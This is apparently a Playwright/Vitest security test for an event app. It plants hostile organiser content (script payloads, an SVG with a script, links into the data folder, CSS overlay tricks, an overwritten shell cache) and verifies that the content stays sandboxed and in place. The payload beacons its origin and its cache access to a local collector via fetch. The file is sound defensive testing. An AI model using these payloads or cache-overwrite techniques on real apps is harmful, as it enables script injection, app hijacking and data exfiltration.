/**
 * A hostile show tries every way for the organiser's content to run as the app
 * itself: a form page on the app's origin, links into the app's data folder
 * (through the portal's address and relative), an SVG as a picture, the
 * floor-plan fragment opened directly, and the app's shell cache overwritten
 * before a restart, online and offline. No script runs with the app's origin,
 * nothing of the app's storage leaves, and the app stays the app. Its styles
 * (tile icons, organiser HTML, the floor plan) try every way for a box to
 * leave its place as Chromium reads CSS, and nothing covers the screen.
 */
import { appendFileSync, mkdtempSync, readFileSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { chromium, type Browser, type BrowserContext, type Page } from 'playwright-core';
import { appLog, chromiumPath, firstRun, launchBrowser, makeSample, openApp, startStack, type Stack } from './support.ts';
import { HOSTILE_STYLES, covering, parsedStyle, type HostileStyle, type Rule } from '../support/hostile-styles.ts';

const SHOW = 'VELMARSH27';
const FRAGMENT = `data/floorplan/${SHOW}/local_file.html`;

let collector: Server;
let collect = '';
/** Every report the hostile scripts managed to send: where they ran, with which origin, what they reached. */
const hits: { o: string; p: string; w: string }[] = [];

/** Runs wherever it is allowed to: reports its origin, whether it reached the app's page and its caches. */
const payload = () => `(function () {
  var send = function (w) {
    fetch('${collect}hit?o=' + encodeURIComponent(self.origin) + '&p=' + encodeURIComponent(location.pathname) + '&w=' + encodeURIComponent(w), { mode: 'no-cors' }).catch(function () {});
  };
  var reach = 'no-parent';
  try { parent.document.body.setAttribute('data-pwned', location.pathname); reach = 'parent'; } catch (e) {}
  send(reach);
  try { caches.keys().then(function (k) { send('caches:' + k.join('|')); }, function () { send('caches:denied'); }); } catch (e) { send('caches:denied'); }
})();`;
const svg = () => `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${payload()}</script><rect width="10" height="10"/></svg>`;

let stack: Stack;
let browser: Browser;

/** The table's styles by place, each with the element of the show that carries it. */
const styled = (rule: Rule) => HOSTILE_STYLES.map((c, i) => ({ ...c, id: `css-${i}`, module: 9001 + i })).filter((c) => c.rule === rule);
/** Every character but letters, digits and spaces as a reference: the attribute holds the text exactly, line breaks and all. */
const attr = (text: string) => text.replace(/[^A-Za-z0-9 ]/g, (ch) => `&#x${ch.charCodeAt(0).toString(16)};`);
const sql = (text: string) => `'${text.replaceAll("'", "''")}'`;

beforeAll(async () => {
  collector = createServer((req, res) => {
    const u = new URL(req.url ?? '/', 'http://x');
    if (u.pathname === '/hit') hits.push({ o: u.searchParams.get('o') ?? '', p: u.searchParams.get('p') ?? '', w: u.searchParams.get('w') ?? '' });
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
    res.end();
  });
  await new Promise<void>((r) => collector.listen(0, '127.0.0.1', r));
  collect = `http://127.0.0.1:${(collector.address() as AddressInfo).port}/`;

  const dir = makeSample();
  const feedPath = join(dir, `Mobile_App/Push_Updates/${SHOW}/event_data_newversion_3.js`);
  const feed = JSON.parse(readFileSync(feedPath, 'utf8')) as { row: { execute_query: string }[] };
  for (const r of feed.row) {
    r.execute_query = r.execute_query
      .replace('organiser/register.html', 'organiser/evil.html')
      .replace(/bys_form_link='[^']*'/, `bys_form_link='{{portal_base_url}}../${FRAGMENT}'`);
  }
  const links = [
    `<a id="via_portal" href="{{portal_base_url}}../${FRAGMENT}">plan via the portal</a>`,
    `<a id="relative" href="${FRAGMENT}">plan</a>`,
    '<a id="picture" href="data/speakers/evil.png">picture</a>',
    '<a id="web" href="https://show.example/">web</a>',
  ].join(' ');
  // Links styled to cover the header, Back and Home; tile icons styled to cover the screen; plan elements to leave the plan.
  const styledLinks = styled('content').map((c) => `<a id="${c.id}" href="https://show.example/" style="${attr(c.css)}">${c.id}</a>`).join(' ');
  feed.row.push({ execute_query: `UPDATE shows SET overview = '<p id="plain">${links}</p><p>${styledLinks}</p>' WHERE mshowid = '${SHOW}'` });
  for (const c of styled('icon')) {
    feed.row.push({
      execute_query: `INSERT INTO dynamic_modules (id, mshowid, module_title, module_icon, module_color, module_icon_style) VALUES (${c.module}, '${SHOW}', '${c.id}', 'fa-star', '#0f766e', ${sql(c.css)})`,
    });
  }
  writeFileSync(feedPath, JSON.stringify(feed));
  writeFileSync(join(dir, 'organiser/evil.html'), `<!doctype html><title>Register</title><h1>Register</h1><script>${payload()}</script>`);
  appendFileSync(join(dir, `Mobile_App/Push_Updates/${SHOW}/floorplan.html`), `<script>${payload()}</script><img src="x" onerror="${payload().replace(/"/g, '&quot;')}">` +
    styled('plan').map((c) => `<div id="${c.id}" style="${attr(c.css)}">${c.id}</div>`).join('') +
    // A style block: its rules are judged as the browser parsed them, like the attributes.
    `<style>#css-block { color: "x\n; position: fixed; z-index: 2147483647; inset: 0; } #css-block { posit\\69on: fixed; font-size: 21px } #css-block { position: absolute; left: 37px }</style><div id="css-block">block</div>`);
  writeFileSync(join(dir, 'evil.svg'), svg());
  const speakers = join(dir, `Mobile_App/Push_Updates/${SHOW}/speakers_images.js`);
  const manifest = JSON.parse(readFileSync(speakers, 'utf8')) as { row: unknown[] };
  manifest.row.push({ image_name: 'evil.png', image_path: '{{portal_base_url}}evil.svg' });
  writeFileSync(speakers, JSON.stringify(manifest));

  stack = await startStack({ dataDir: dir });
  browser = await launchBrowser();
});

afterAll(async () => {
  await browser?.close();
  await stack?.close();
  await new Promise((r) => collector?.close(r));
});

const asApp = () => hits.filter((h) => h.o === new URL(stack.url).origin);
const tile = (page: Page, name: string) => page.locator('#event_modules .e_item', { hasText: name }).first();
const pwned = (page: Page) => page.evaluate(() => document.body.getAttribute('data-pwned'));

async function home(page: Page) {
  await page.locator('section.page.active .home_link').click();
  await page.locator('#event_page').waitFor({ state: 'visible' });
}

interface StyledElement {
  found: boolean;
  /** The element's style as Chromium reads it, and the table's harmless declarations read the same way. */
  kept: Record<string, string>;
  want: Record<string, string>;
  position: string;
  zIndex: string;
  transform: string;
  /** Whether its box lies inside the box of its `within` ancestor. */
  inside: boolean;
}

/** Reads, in the page, what each marked element kept of its style and where it sits. */
async function readStyled(page: Page, marks: { selector: string; keeps: string; within?: string }[]): Promise<StyledElement[]> {
  return page.evaluate(`(() => {
    const parsedStyle = ${parsedStyle.toString()};
    return ${JSON.stringify(marks)}.map(({ selector, keeps, within }) => {
      const el = document.querySelector(selector);
      if (!el) return { found: false, kept: {}, want: {}, position: '', zIndex: '', transform: '', inside: false };
      const cs = getComputedStyle(el);
      const box = el.getBoundingClientRect();
      const outer = within ? el.closest(within)?.getBoundingClientRect() : null;
      const inside = !outer || (box.left >= outer.left - 0.5 && box.top >= outer.top - 0.5 && box.right <= outer.right + 0.5 && box.bottom <= outer.bottom + 0.5);
      return { found: true, kept: parsedStyle(el.getAttribute('style') || ''), want: parsedStyle(keeps), position: cs.position, zIndex: cs.zIndex, transform: cs.transform, inside };
    });
  })()`);
}

/** Each element kept its style's harmless declarations and nothing that takes it out of its place. */
function expectInPlace(cases: readonly (HostileStyle & { id: string })[], read: StyledElement[]) {
  cases.forEach((c, i) => {
    const r = read[i];
    const what = `${c.id} ${JSON.stringify(c.css.slice(0, 80))}`;
    expect(r.found, what).toBe(true);
    expect(covering(r.kept, c.rule), what).toEqual([]);
    expect(r.kept, what).toEqual(r.want);
    expect(c.rule === 'plan' ? ['static', 'relative', 'absolute'] : ['static'], what).toContain(r.position);
    expect([r.zIndex, r.transform, r.inside], what).toEqual(['auto', 'none', true]);
  });
}

/** Whether a tap at the middle of the element reaches the element itself. */
async function takesTaps(page: Page, selector: string): Promise<boolean> {
  // Taps reach no page while one slides in.
  await page.waitForFunction(() => !document.querySelector('.page-container.sliding'));
  return page.locator(selector).first().evaluate((el) => {
    el.scrollIntoView({ block: 'center' });
    const b = el.getBoundingClientRect();
    const hit = document.elementFromPoint(b.left + b.width / 2, b.top + b.height / 2);
    return hit !== null && (hit === el || el.contains(hit));
  });
}

describe('a hostile show', () => {
  it('never runs organiser content as the app: embedded form, data links, SVG picture, the fragment opened directly', async () => {
    const { page, context } = await openApp(browser, stack.url);
    const origin = new URL(stack.url).origin;
    const foreign: string[] = [];
    context.on('request', (r) => {
      if (!r.url().startsWith(origin) && !r.url().startsWith('data:')) foreign.push(r.url());
    });
    await firstRun(page);

    // The form page runs, but sandboxed: an opaque origin, no way into the app or its caches.
    await tile(page, 'Register to Visit').click();
    await page.frameLocator('#registration_page iframe.embedded_view').locator('h1').waitFor({ timeout: 15_000 });
    await expect.poll(() => hits.filter((h) => h.p.endsWith('/organiser/evil.html')).length, { timeout: 10_000 }).toBe(2);
    expect(hits.map((h) => [h.o, h.w]).sort()).toEqual([['null', 'caches:denied'], ['null', 'no-parent']]);
    await home(page);

    // A form address that leads into the app's data folder: the fragment comes as inert text.
    await tile(page, 'Book your Space').click();
    await page.locator('#bys_page iframe.embedded_view').waitFor();
    await page.waitForTimeout(1000);
    await home(page);

    // Links into the data folder lose their address; a web link keeps it.
    await tile(page, 'Overview').click();
    const overview = page.locator('#event_overview .overview-text');
    await overview.locator('#web').waitFor();
    expect(await overview.locator('#plain a').evaluateAll((as) => as.map((a) => [a.id, a.getAttribute('href')]))).toEqual([
      ['via_portal', null], ['relative', null], ['picture', null], ['web', 'https://show.example/'],
    ]);
    for (const id of ['via_portal', 'relative', 'picture']) await overview.locator(`#${id}`).click();
    expect(new URL(page.url()).pathname).toBe(new URL(stack.url).pathname);

    // The SVG was never stored as a picture; one planted in the data cache is refused too.
    await expect.poll(async () => (await appLog(page)).some((l) => l.includes('image download error target speakers/evil.png')), { timeout: 20_000 }).toBe(true);
    await page.evaluate(async (body) => {
      const c = await caches.open('orv-data-v1');
      await c.put(new URL('data/speakers/planted.png', location.href).href, new Response(body, { headers: { 'Content-Type': 'image/svg+xml' } }));
    }, svg());

    // Opened directly, as a tap on an old link or a typed address would.
    const direct = await context.newPage();
    const fragment = await direct.goto(`${stack.url}${FRAGMENT}`);
    expect(fragment?.status()).toBe(200);
    expect(fragment?.headers()['content-type']).toBe('text/plain; charset=utf-8');
    expect(fragment?.headers()['content-security-policy']).toBe("sandbox; default-src 'none'");
    expect(fragment?.headers()['x-content-type-options']).toBe('nosniff');
    for (const pic of ['data/speakers/evil.png', 'data/speakers/planted.png']) {
      expect((await direct.goto(`${stack.url}${pic}`))?.status(), pic).toBe(404);
      expect(await page.evaluate((u) => fetch(u).then((r) => r.status), pic), pic).toBe(404);
    }
    const real = await direct.goto(`${stack.url}data/floorplan/${SHOW}/background.png`);
    expect(real?.headers()['content-type']).toBe('image/png');
    await direct.goto(`${stack.portalUrl}organiser/evil.html`);
    await expect.poll(() => hits.filter((h) => h.p.endsWith('/organiser/evil.html')).length, { timeout: 10_000 }).toBe(4);
    await direct.close();

    await page.waitForTimeout(1000);
    expect(asApp()).toEqual([]);
    expect(hits.every((h) => h.o === 'null' && h.p.endsWith('/organiser/evil.html'))).toBe(true);
    expect(await pwned(page)).toBeNull();
    expect(foreign.every((u) => u.startsWith(`${collect}hit?o=null`))).toBe(true);
    await context.close();
  }, 180_000);

  it('reads every organiser style as Chromium does: no tile icon, link or plan element leaves its place or takes the taps', async () => {
    const { page, context, errors } = await openApp(browser, stack.url);
    await firstRun(page);

    // Home: each styled icon stays in its tile, and the tiles, the first one included, take their own taps.
    const icons = styled('icon');
    expectInPlace(icons, await readStyled(page, icons.map((c) => ({ selector: `#event_modules .e_item[data-value="${c.module}"] .tile-icon`, keeps: c.keeps, within: '.e_item' }))));
    expect(await takesTaps(page, '#event_modules .e_item')).toBe(true);
    expect(await takesTaps(page, `#event_modules .e_item[data-value="${icons[0].module}"]`)).toBe(true);
    await tile(page, 'Overview').click();

    // Organiser HTML: the styled links stay in the text; the header's Back and Home take their taps.
    const links = styled('content');
    await page.locator(`#event_overview #${links[0].id}`).waitFor();
    expectInPlace(links, await readStyled(page, links.map((c) => ({ selector: `#event_overview #${c.id}`, keeps: c.keeps, within: '.overview-text' }))));
    for (const control of ['.back-arrow', '.home_link']) expect(await takesTaps(page, `section.page.active ${control}`), control).toBe(true);
    await home(page);

    // The floor plan: its elements and its style block stay inside the plan; the header still takes its taps.
    await page.waitForFunction(() => (window as unknown as { orvLog: () => string[] }).orvLog().some((l) => l.includes('download complete: ') && l.endsWith('local_file.html')), null, { timeout: 60_000 });
    await tile(page, 'Map & Floorplan').click();
    await page.locator('.maps_row', { hasText: 'Floor Plan' }).click();
    const planned = styled('plan');
    await page.locator(`#local_venue_page #${planned[0].id}`).waitFor({ state: 'attached', timeout: 20_000 });
    expectInPlace(planned, await readStyled(page, planned.map((c) => ({ selector: `#local_venue_page #${c.id}`, keeps: c.keeps }))));
    // The plan's block, cleaned, applies under the app's strict policy: adopted as a sheet, its rules as Chromium parsed them.
    const block: Record<string, string> = await page.evaluate(`(() => {
      const out = {};
      const walk = (rules) => { for (const r of rules) { if (r.selectorText === '#css-block') Object.assign(out, (${parsedStyle.toString()})(r.style.cssText)); if (r.cssRules) walk(r.cssRules); } };
      for (const sheet of document.adoptedStyleSheets) walk(sheet.cssRules);
      return out;
    })()`);
    expect(covering(block, 'plan')).toEqual([]);
    // The broken string's rule keeps the box's sides, as a style attribute would; the later rule places it.
    expect(block).toEqual({ 'font-size': '21px', position: 'absolute', left: '37px', top: '0px', right: '0px', bottom: '0px' });
    const placed = await page.locator('#local_venue_page #css-block').evaluate((el) => {
      const cs = getComputedStyle(el);
      return { fontSize: cs.fontSize, position: cs.position, left: cs.left, blocks: document.querySelectorAll('#local_venue_page style').length };
    });
    expect(placed).toEqual({ fontSize: '21px', position: 'absolute', left: '37px', blocks: 0 });
    for (const control of ['.back-arrow', '.home_link']) expect(await takesTaps(page, `section.page.active ${control}`), control).toBe(true);
    await home(page);
    // The plan's sheet goes with its screen.
    await expect.poll(() => page.evaluate(() => document.adoptedStyleSheets.length)).toBe(0);
    // Left: the policy still reports the style elements the sanitiser parses in its inert documents (nothing of them applies).
    expect(errors.filter((e) => !/style-src/.test(e))).toEqual([]);
    await context.close();
  }, 180_000);

  it('keeps the app when a script overwrote its shell cache: after a restart, online and offline', async () => {
    const profile = mkdtempSync(join(tmpdir(), 'orv-hostile-'));
    const launch = () => chromium.launchPersistentContext(profile, {
      executablePath: chromiumPath(),
      headless: true,
      viewport: { width: 390, height: 844 },
      args: ['--disable-gpu', '--disable-quic', '--no-first-run', '--disable-background-networking', '--disable-component-update', '--disable-sync'],
    });
    let context: BrowserContext = await launch();
    let page = context.pages()[0] ?? (await context.newPage());
    await page.goto(stack.url);
    await firstRun(page);
    const before = hits.length;
    // What a script with the app's origin could once do: put its own page in place of the app.
    const replaced = await page.evaluate(async (body) => {
      let n = 0;
      for (const name of (await caches.keys()).filter((k) => k.startsWith('orv-shell-'))) {
        const cache = await caches.open(name);
        for (const req of await cache.keys()) {
          const type = req.url.endsWith('.js') ? 'text/javascript' : 'text/html';
          const text = type === 'text/html' ? `<!doctype html><title>app</title><script>${body}</script>` : body;
          await cache.put(req, new Response(text, { headers: { 'Content-Type': type } }));
          n++;
        }
        await cache.put(new URL('./', location.href).href, new Response(`<!doctype html><script>${body}</script>`, { headers: { 'Content-Type': 'text/html' } }));
      }
      return n;
    }, payload());
    expect(replaced).toBeGreaterThan(5);
    await context.close();

    for (const offline of [false, true]) {
      context = await launch();
      page = context.pages()[0] ?? (await context.newPage());
      if (offline) {
        await page.goto(stack.url);
        await page.locator('#event_modules .e_item').first().waitFor({ timeout: 30_000 });
        await context.setOffline(true);
        await page.reload();
      } else {
        await page.goto(stack.url);
      }
      await page.locator('#event_modules .e_item').first().waitFor({ timeout: 30_000 });
      expect(await page.locator('#event_modules .e_item').count()).toBeGreaterThan(8);
      await page.waitForTimeout(500);
      await context.close();
    }
    expect(hits.slice(before)).toEqual([]);
  }, 180_000);
});
